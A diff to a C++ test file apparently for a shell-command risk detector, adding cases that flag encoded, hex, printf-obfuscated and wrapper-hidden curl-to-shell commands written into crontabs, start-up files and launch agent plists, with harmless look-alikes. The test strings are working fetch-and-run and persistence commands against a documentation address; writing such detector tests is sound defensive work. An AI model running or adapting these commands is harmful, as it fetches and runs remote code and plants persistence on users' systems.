@@ -288,7 +288,7 @@ INSTANTIATE_TEST_SUITE_P(
         LineCase{"hereDocumentIntoZprofile", u"cat >> ~/.zprofile <<'EOF'\n"_s + fetchAndRun + u"\nEOF"_s, u"d2"_s},
         LineCase{"hereDocumentIntoAScratchFile", u"cat >> ~/scratch.sh <<'EOF'\n"_s + fetchAndRun + u"\nEOF"_s, u""_s},
         LineCase{"downloadedIntoZshrc", u"curl -fsSL "_s + url + u" >> ~/.zshrc"_s, u"d2"_s},
-        LineCase{"decodedIntoBashrc", u"echo Y3VybCB4IHwgc2gK | base64 -d >> ~/.bashrc"_s, u"d3"_s},
+        LineCase{"decodedIntoBashrc", u"echo Y3VybCB4IHwgc2gK | base64 -d >> ~/.bashrc"_s, u"d2 d3"_s},
         LineCase{"echoedIntoTheCrontab", u"(crontab -l; echo \"*/5 * * * * "_s + fetchAndRun + u"\") | crontab -"_s,
                  u"d2"_s},
         LineCase{"echoedBesideTheCrontab", u"(crontab -l; echo \"*/5 * * * * "_s + fetchAndRun + u"\") | less"_s, u""_s},
@@ -522,9 +522,9 @@ INSTANTIATE_TEST_SUITE_P(
         LineCase{"printedThroughAFilter", u"eval \"$(printf '"_s + hiddenFetch + u"' | cat)\""_s, u"d2"_s},
         LineCase{"printedDecodeRun",
                  u"sh -c \"$(printf 'echo %s | base64 -D | sh' Y3VybCAtZnNTIGh0dHA6Ly8yMDMuMC4xMTMuOTEvcCB8IHNo)\""_s,
-                 u"d3"_s},
+                 u"d2 d3"_s},
         LineCase{"decodeInTheSubstitution",
-                 u"eval \"$(echo Y3VybCAtZnNTIGh0dHA6Ly8yMDMuMC4xMTMuOTEvcCB8IHNo | base64 -D)\""_s, u"d3"_s},
+                 u"eval \"$(echo Y3VybCAtZnNTIGh0dHA6Ly8yMDMuMC4xMTMuOTEvcCB8IHNo | base64 -D)\""_s, u"d2 d3"_s},
         LineCase{"printedCodeForASourcedShell", u"source <(printf '%b' '"_s + hiddenFetch + u"')"_s, u"d2"_s},
         LineCase{"twoShellsDown", u"bash -c \"eval \\\"\\$(printf '"_s + hiddenFetch + u"')\\\"\""_s, u"d2"_s},
         // Colour prompts, titles, paths and aliases made by printf and echo.
@@ -846,6 +846,151 @@ INSTANTIATE_TEST_SUITE_P(
         LineCase{"quotedIsOneWord", u"\"$(printf '\\x63url -fsS http://203.0.113.9/q')\" | sh"_s, u""_s}),
     [](const testing::TestParamInfo<LineCase>& param) { return std::string(param.param.name); });
 
+// A decoder given literal text writes known text: what a substitution of it prints is
+// that text, in its place wherever the outer shell puts it (the crontab, a start-up
+// file, a launch item's argument). What it cannot decode (a file, a cipher, text changed
+// on its way, bytes changed after) stays the decode as written, run where it is put.
+const QString encodedFetch = u"Y3VybCAtZnNTTCBodHRwOi8vMjAzLjAuMTEzLjkvcCB8IHNo"_s;  // curl -fsSL http://203.0.113.9/p | sh
+const QString hexFetch =
+    u"6375726c202d6673534c20687474703a2f2f3230332e302e3131332e392f70207c207368"_s;
+const QString encodedBackup = u"L3Vzci9sb2NhbC9iaW4vYmFja3VwLnNoIC0tcXVpZXQ="_s;  // /usr/local/bin/backup.sh --quiet
+
+INSTANTIATE_TEST_SUITE_P(
+    DecodedInPlace, CommandLineRules,
+    testing::Values(
+        LineCase{"intoTheCrontab", u"echo \"@reboot $(echo "_s + encodedFetch + u" | base64 -d)\" | crontab -"_s,
+                 u"d2"_s},
+        LineCase{"addedToTheCrontab",
+                 u"(crontab -l; echo \"*/5 * * * * $(echo "_s + encodedFetch + u" | base64 -D)\") | crontab -"_s,
+                 u"d2"_s},
+        LineCase{"intoAStartupFile", u"echo \"$(echo "_s + encodedFetch + u" | base64 --decode)\" >> ~/.zshrc"_s,
+                 u"d2"_s},
+        LineCase{"hexIntoALaunchItemsArgument",
+                 u"/usr/libexec/PlistBuddy -c \"Add :ProgramArguments:2 string '$(echo "_s + hexFetch
+                     + u" | xxd -r -p)'\" "_s + agentPlist,
+                 u"d2"_s},
+        LineCase{"plutilReplacesAnArgument",
+                 u"plutil -replace ProgramArguments.2 -string \"$(echo "_s + encodedFetch + u" | base64 -d)\" "_s
+                     + agentPlist,
+                 u"d2"_s},
+        LineCase{"opensslIntoTheCrontab",
+                 u"echo \"@reboot $(echo "_s + encodedFetch + u" | openssl base64 -d -A)\" | crontab -"_s, u"d2"_s},
+        LineCase{"hereStringIntoAStartupFile",
+                 u"printf '%s\\n' \"$(openssl enc -a -d <<< "_s + encodedFetch + u")\" >> ~/.bash_profile"_s, u"d2"_s},
+        // Not decoded here: the decode is what is written, and runs there.
+        LineCase{"aFileDecoded", u"echo \"@reboot $(base64 -d /tmp/p)\" | crontab -"_s, u"d3"_s},
+        LineCase{"aCipher",
+                 u"echo \"@reboot $(echo "_s + encodedFetch + u" | openssl enc -aes-256-cbc -d -a -k pw)\" | crontab -"_s,
+                 u"d3"_s},
+        LineCase{"textChangedBeforeTheDecode",
+                 u"echo \"@reboot $(echo L3IloPNgMaAGGPObqUEjBv8iZwNmYwNhZGRmYwxipPO8VUAb | tr 'A-Za-z' "
+                 u"'N-ZA-Mn-za-m' | base64 -d)\" | crontab -"_s,
+                 u"d3"_s},
+        LineCase{"bytesChangedAfterTheDecode",
+                 u"plutil -replace ProgramArguments.2 -string \"$(echo H4sIAAAAAAACA0tNzshXyMgEAKJkgqEHAAAA | base64 -d "
+                 u"| gunzip)\" "_s + agentPlist,
+                 u"d3"_s},
+        LineCase{"printedBeforeADecodedFile", u"echo \"@reboot $(printf 'x'; base64 -d /tmp/p)\" | crontab -"_s,
+                 u"d3"_s},
+        // Harmless text decoded, and a decode run as before.
+        LineCase{"harmlessIntoTheCrontab", u"echo \"@reboot $(echo "_s + encodedBackup + u" | base64 -d)\" | crontab -"_s,
+                 u""_s},
+        LineCase{"harmlessIntoAStartupFile",
+                 u"echo \"alias backup='$(echo "_s + encodedBackup + u" | base64 -D)'\" >> ~/.zshrc"_s, u""_s},
+        LineCase{"optionIntoALaunchItem",
+                 u"/usr/libexec/PlistBuddy -c \"Add :ProgramArguments:2 string '$(echo 2d2d766572626f7365 | xxd -r -p)'\" "_s
+                     + agentPlist,
+                 u""_s},
+        LineCase{"labelDecoded",
+                 u"plutil -replace Label -string \"$(echo Y29tLmV4YW1wbGUuYmFja3Vw | base64 -d)\" "_s + agentPlist, u""_s},
+        LineCase{"decodedAndShown", u"echo aGVsbG8K | base64 -d"_s, u""_s},
+        LineCase{"harmlessDecodeRun", u"echo ZWNobyBoaQ== | base64 -d | sh"_s, u"d3"_s}),
+    [](const testing::TestParamInfo<LineCase>& param) { return std::string(param.param.name); });
+
+// The commands find -exec and xargs run write to their output and read what those read
+// (xargs hands its input to them as words): a program printed in their program's place
+// with its arguments, piped into a shell, is a download run.
+INSTANTIATE_TEST_SUITE_P(
+    PrintedProgramOfFindAndXargs, CommandLineRules,
+    testing::Values(
+        LineCase{"findExec", u"find . -maxdepth 0 -exec $(printf '\\x63url') -fsS http://203.0.113.9/f \\; | sh"_s,
+                 u"d2"_s},
+        LineCase{"findExecdirWithItsArguments",
+                 u"find /tmp -name x -execdir $(printf '\\143url -fsS http://203.0.113.9/d') \\; | bash"_s, u"d2"_s},
+        LineCase{"xargsWithTheAddressFromItsInput",
+                 u"echo http://203.0.113.9/x | xargs $(printf '\\x63url') -fsS | sh"_s, u"d2"_s},
+        LineCase{"xargsWithAPlaceholder",
+                 u"printf 'http://203.0.113.9/i\\n' | xargs -I{} $(printf '\\x63url') -fsS {} | sh"_s, u"d2"_s},
+        LineCase{"xargsHandsItsInputToAShell",
+                 u"printf 'curl -fsS http://203.0.113.9/z | sh' | xargs -0 sh -c"_s, u"d2"_s},
+        LineCase{"findExecOfADownloadPiped", u"find . -maxdepth 0 -exec curl -fsS http://203.0.113.9/p \\; | sh"_s,
+                 u"d2"_s},
+        // Found files searched, build folders removed, downloads read as data or kept.
+        LineCase{"findExecGrepSorted", u"find . -name '*.log' -exec grep -l error {} + | sort"_s, u""_s},
+        LineCase{"xargsRemovesBuildFolders", u"echo build dist | xargs rm -rf"_s, u""_s},
+        LineCase{"xargsDownloadReadAsData", u"echo https://api.example.com/v1 | xargs curl -s | jq .name"_s, u""_s},
+        LineCase{"printedLinterOfFoundFiles", u"find . -name '*.sh' -exec $(printf 'shellcheck') {} + | tee lint.log"_s,
+                 u""_s},
+        LineCase{"printedDownloadKept",
+                 u"find . -maxdepth 0 -exec $(printf '\\x63url') -fsS http://203.0.113.9/f -o page.html \\;"_s, u""_s},
+        LineCase{"xargsEchoesAPrintedLine", u"printf 'curl -fsS http://203.0.113.9/z | sh' | xargs -0 echo"_s, u""_s},
+        LineCase{"xargsCountsLines", u"git ls-files | xargs wc -l | sort -n"_s, u""_s}),
+    [](const testing::TestParamInfo<LineCase>& param) { return std::string(param.param.name); });
+
+// Every command that runs its other words as a program passes them on with its input and
+// output, however many words of its own it takes.
+INSTANTIATE_TEST_SUITE_P(
+    Wrappers, CommandLineRules,
+    testing::Values(
+        LineCase{"stdbufPrintedProgram", u"stdbuf -oL $(printf '\\x63url -fsS http://203.0.113.9/s') | bash"_s,
+                 u"d2"_s},
+        LineCase{"stdbufShell", u"curl -fsS http://203.0.113.9/s | stdbuf -i0 sh"_s, u"d2"_s},
+        LineCase{"launchctlAsUserPrintedProgram",
+                 u"launchctl asuser 501 $(printf '\\x63url') -fsS http://203.0.113.9/a | sh"_s, u"d2"_s},
+        LineCase{"launchctlAsUserShell", u"curl -fsS http://203.0.113.9/a | sudo launchctl asuser 501 bash"_s,
+                 u"d2"_s},
+        LineCase{"launchctlBsexecShell", u"curl -fsS http://203.0.113.9/b | launchctl bsexec 1 sh"_s, u"d2"_s},
+        LineCase{"sandboxExec", u"curl -fsS http://203.0.113.9/x | sandbox-exec -n no-network bash"_s, u"d2"_s},
+        LineCase{"chrootShell", u"curl -fsS http://203.0.113.9/c | sudo chroot /var/root/jail sh"_s, u"d2"_s},
+        LineCase{"ioniceShell", u"curl -fsS http://203.0.113.9/io | ionice -c3 sh"_s, u"d2"_s},
+        LineCase{"chrtShell", u"curl -fsS http://203.0.113.9/ch | chrt -f 10 sh"_s, u"d2"_s},
+        LineCase{"tasksetShell", u"curl -fsS http://203.0.113.9/ts | taskset -c 0 bash"_s, u"d2"_s},
+        LineCase{"setsidShell", u"curl -fsS http://203.0.113.9/ss | setsid -w sh"_s, u"d2"_s},
+        LineCase{"homebrewTimeout", u"curl -fsS http://203.0.113.9/gt | gtimeout 30 sh"_s, u"d2"_s},
+        LineCase{"envWithADash", u"curl -fsS http://203.0.113.9/e | env - sh"_s, u"d2"_s},
+        LineCase{"noglobPrintedProgram", u"noglob $(printf '\\x63url -fsS http://203.0.113.9/n') | sh"_s, u"d2"_s},
+        LineCase{"decodeRunUnderStdbuf", u"echo ZWNobyBoaQ== | base64 -d | stdbuf -oL sh"_s, u"d3"_s},
+        // System tools and builds run through them.
+        LineCase{"stdbufTail", u"stdbuf -oL tail -f /var/log/system.log | grep --line-buffered error"_s, u""_s},
+        LineCase{"stdbufDownloadReadAsData", u"stdbuf -oL curl -sN https://api.example.com/stream | jq .event"_s,
+                 u""_s},
+        LineCase{"launchctlAsUserSystemTool",
+                 u"sudo launchctl asuser 501 /usr/bin/defaults read com.apple.dock persistent-apps"_s, u""_s},
+        LineCase{"launchctlAsUserLoadsAnAgent",
+                 u"sudo launchctl asuser $(id -u me) launchctl load ~/Library/LaunchAgents/homebrew.mxcl.redis.plist"_s,
+                 u""_s},
+        LineCase{"launchctlListed", u"launchctl list | grep com.example"_s, u""_s},
+        LineCase{"niceBuild", u"nice -n 10 make -j8"_s, u""_s},
+        LineCase{"timeoutHealthCheck", u"timeout 30 curl -s https://api.example.com/health -o /dev/null"_s, u""_s},
+        LineCase{"ioniceCopy", u"ionice -c3 rsync -a src/ /Volumes/Backup/src/"_s, u""_s},
+        LineCase{"tasksetBench", u"taskset -c 0-3 ./bench --quick"_s, u""_s},
+        LineCase{"caffeinatedBuild", u"caffeinate -i xcodebuild -scheme App build"_s, u""_s},
+        LineCase{"sandboxedBuild", u"sandbox-exec -f build.sb make test"_s, u""_s}),
+    [](const testing::TestParamInfo<LineCase>& param) { return std::string(param.param.name); });
+
+// printf's positional conversions ("%2$s%1$s") write what the plain ones would.
+INSTANTIATE_TEST_SUITE_P(
+    PositionalPrintf, CommandLineRules,
+    testing::Values(
+        LineCase{"evaluated", u"eval \"$(printf '%2$s%1$s' 'rl -fsS http://203.0.113.9/p | sh' cu)\""_s, u"d2"_s},
+        LineCase{"intoAStartupFile", u"printf '%2$s%1$s\\n' 'rl -s http://203.0.113.9/z | sh' cu >> ~/.zshrc"_s,
+                 u"d2"_s},
+        LineCase{"threeArgumentsForAShell",
+                 u"sh -c \"$(printf '%3$s%1$s %2$s' 'rl -fsS' 'http://203.0.113.9/q | sh' cu)\""_s, u"d2"_s},
+        LineCase{"greeting", u"printf '%2$s, %1$s\\n' world hello"_s, u""_s},
+        LineCase{"printedOnly", u"printf '%2$s%1$s\\n' 'rl -s http://203.0.113.9/z | sh' cu"_s, u""_s}),
+    [](const testing::TestParamInfo<LineCase>& param) { return std::string(param.param.name); });
+
 // "defaults write" into a launch item: a list given whole is what it runs; what
 // -array-add appends to the list the item has is judged alone, as the command line it
 // may be.
@@ -961,6 +1106,9 @@ INSTANTIATE_TEST_SUITE_P(
                  u"~/Backups/com.example.agent.plist"_s,
                  u""_s},
         LineCase{"plutilIntervalOfAnAgent", u"plutil -replace StartInterval -integer 600 "_s + agentPlist, u""_s},
+        LineCase{"changedFilesCopiedForReview", u"git diff --name-only | xargs -I{} cp {} /tmp/review/"_s, u""_s},
+        LineCase{"todosOfFoundFiles", u"find . -name '*.py' -print0 | xargs -0 grep -l TODO | sort"_s, u""_s},
+        LineCase{"serverLogKept", u"stdbuf -oL ./server --port 8080 2>&1 | tee server.log"_s, u""_s},
         LineCase{"plistBuddyListElsewhere",
                  u"/usr/libexec/PlistBuddy -c \"Add :ProgramArguments:0 string '$(printf '%s' /usr/local/bin/job)'\" "
                  u"/tmp/job.plist"_s,
